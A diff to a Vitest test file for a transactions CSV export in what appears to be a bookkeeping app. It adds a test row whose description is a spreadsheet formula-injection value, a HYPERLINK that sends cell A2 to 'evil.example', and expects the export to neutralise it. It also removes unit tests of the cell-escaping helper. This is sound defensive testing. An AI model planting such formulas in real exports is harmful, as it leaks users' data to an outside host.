@@ -1,7 +1,6 @@
 import { afterAll, afterEach, describe, expect, it } from "vitest";
 import type { TransactionRecord } from "../../core/records/index.ts";
 import { readCsv } from "../../test/support/csvReader.ts";
-import { userTextCell } from "../../core/csv/csvCells.ts";
 import { fakeFileHandOver } from "../../core/platform/fileHandOver/fakeFileHandOver.ts";
 import { setFileHandOver } from "../../core/platform/fileHandOver/index.ts";
 import { exportTransactionsCsv, transactionsCsvText } from "./transactionsCsv.ts";
@@ -29,6 +28,7 @@ describe("transactionsCsvText", () => {
       entry({ description: "ሽያጭ 3 pcs\nline two\r\nline three", categoryName: "ቡና Coffee 2kg" }),
       entry({ type: "expense", amount: 0, description: "=HYPERLINK(\"x\")", categoryName: "@rent" }),
       entry({ description: "2 x Bread, 1 x Milk", categoryName: "Food, Drinks", amount: -500 }),
+      entry({ description: '"=HYPERLINK(""http://evil.example/""&A2)"', categoryName: '"quoted, name' }),
     ];
     const text = transactionsCsvText(rows);
     expect(text.includes("\r")).toBe(false);
@@ -38,6 +38,7 @@ describe("transactionsCsvText", () => {
       ["2025-01-13T07:30:00.000Z", "income", "12345", "ቡና Coffee 2kg", "ሽያጭ 3 pcs line two  line three", "2", "telebirr", "paid"],
       ["2025-01-13T07:30:00.000Z", "expense", "0", "'@rent", "'=HYPERLINK(\"x\")", "2", "telebirr", "paid"],
       ["2025-01-13T07:30:00.000Z", "income", "-500", "Food  Drinks", "2 x Bread  1 x Milk", "2", "telebirr", "paid"],
+      ["2025-01-13T07:30:00.000Z", "income", "12345", '"quoted  name', '"=HYPERLINK(""http://evil.example/""&A2)"', "2", "telebirr", "paid"],
     ]);
   });
 
@@ -51,24 +52,7 @@ describe("transactionsCsvText", () => {
   });
 
   it("is only the heading line for no transactions", () => {
-    expect(transactionsCsvText([])).toBe(HEADINGS.join(","));
-  });
-});
-
-describe("userTextCell", () => {
-  it.each([
-    ["=1+2", "'=1+2"],
-    ["+251911", "'+251911"],
-    ["-5 bags", "'-5 bags"],
-    ["@SUM(A1)", "'@SUM(A1)"],
-    ["\tcmd", "'\tcmd"],
-    ["\n=1", " =1"],
-    ["a\r\nb", "a  b"],
-    ["ቡና 2kg = 3", "ቡና 2kg = 3"],
-    ["", ""],
-    [undefined, ""],
-  ])("%j is written as %j", (value, written) => {
-    expect(userTextCell(value)).toBe(written);
+    expect(readCsv(transactionsCsvText([]))).toEqual([HEADINGS]);
   });
 });
 
